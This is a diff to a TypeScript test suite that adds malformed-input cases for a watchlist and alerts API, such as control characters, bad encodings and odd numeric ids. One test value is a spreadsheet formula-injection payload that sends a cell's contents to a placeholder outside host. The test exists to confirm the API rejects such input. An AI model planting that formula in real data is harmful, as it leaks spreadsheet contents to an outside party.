@@ -28,15 +28,15 @@ const json = { 'content-type': 'application/json' };
 
 interface Case {
   name: string;
-  method: 'POST' | 'PUT' | 'DELETE';
+  method: 'GET' | 'POST' | 'PUT' | 'DELETE';
   url: string;
-  payload?: string;
+  payload?: string | Buffer;
   headers?: Record<string, string>;
   status?: number;
 }
 
 const perRoute = (
-  method: Case['method'],
+  method: Exclude<Case['method'], 'GET'>,
   url: string,
   valid: Record<string, unknown>,
   wrongTypes: Record<string, unknown>,
@@ -142,6 +142,48 @@ const cases: Case[] = [
     headers: json,
     payload: JSON.stringify({ code: 'AAPL', name: 'n'.repeat(65) }),
   },
+  ...[
+    { name: 'a line break after a formula', text: '=HYPERLINK("https://x.example/?"&A2,"看")\n' },
+    { name: 'a carriage return', text: '贵州茅台\r' },
+    { name: 'a NUL character', text: 'Apple\u0000' },
+    { name: 'a C1 control character', text: 'Apple\u0085Inc' },
+    { name: 'DEL', text: 'Apple\u007f' },
+  ].map(
+    (c): Case => ({
+      name: `name with ${c.name}`,
+      method: 'POST',
+      url: '/v1/watchlist',
+      headers: json,
+      payload: JSON.stringify({ code: 'AAPL', name: c.text }),
+    }),
+  ),
+  {
+    name: 'a body declared as UTF-16',
+    method: 'POST',
+    url: '/v1/watchlist',
+    headers: { 'content-type': 'application/json; charset=utf-16' },
+    payload: Buffer.from('{"code":"AAPL"}', 'utf16le'),
+    status: 415,
+  },
+  {
+    name: 'a body declared in another charset',
+    method: 'POST',
+    url: '/v1/watchlist',
+    headers: { 'content-type': 'application/json; charset="iso-8859-1"' },
+    payload: '{"code":"AAPL"}',
+    status: 415,
+  },
+  {
+    name: 'bytes that are not UTF-8',
+    method: 'POST',
+    url: '/v1/watchlist',
+    headers: json,
+    payload: Buffer.concat([
+      Buffer.from('{"code":"AAPL","name":"'),
+      Buffer.from([0xff, 0xfe]),
+      Buffer.from('"}'),
+    ]),
+  },
   {
     name: 'code as number',
     method: 'POST',
@@ -185,6 +227,17 @@ const cases: Case[] = [
   ...perRoute('PUT', '/v1/alerts/1', { value: 1500, armed: true }, { armed: 'true' }),
   { name: 'delete alert id that is no number', method: 'DELETE', url: '/v1/alerts/abc' },
   { name: 'delete alert id 0', method: 'DELETE', url: '/v1/alerts/0' },
+  { name: 'delete alert id with a fraction', method: 'DELETE', url: '/v1/alerts/1.5' },
+  {
+    name: 'change alert id in exponent form',
+    method: 'PUT',
+    url: '/v1/alerts/1e0',
+    headers: json,
+    payload: '{"value":1500,"armed":true}',
+  },
+  { name: 'triggered limit with a fraction', method: 'GET', url: '/v1/alerts/triggered?limit=1.5' },
+  { name: 'triggered limit in hexadecimal', method: 'GET', url: '/v1/alerts/triggered?limit=0x10' },
+  { name: 'news limit with a fraction', method: 'GET', url: '/api/news/history?limit=1.5' },
   ...perRoute(
     'POST',
     '/v1/push/subscriptions',
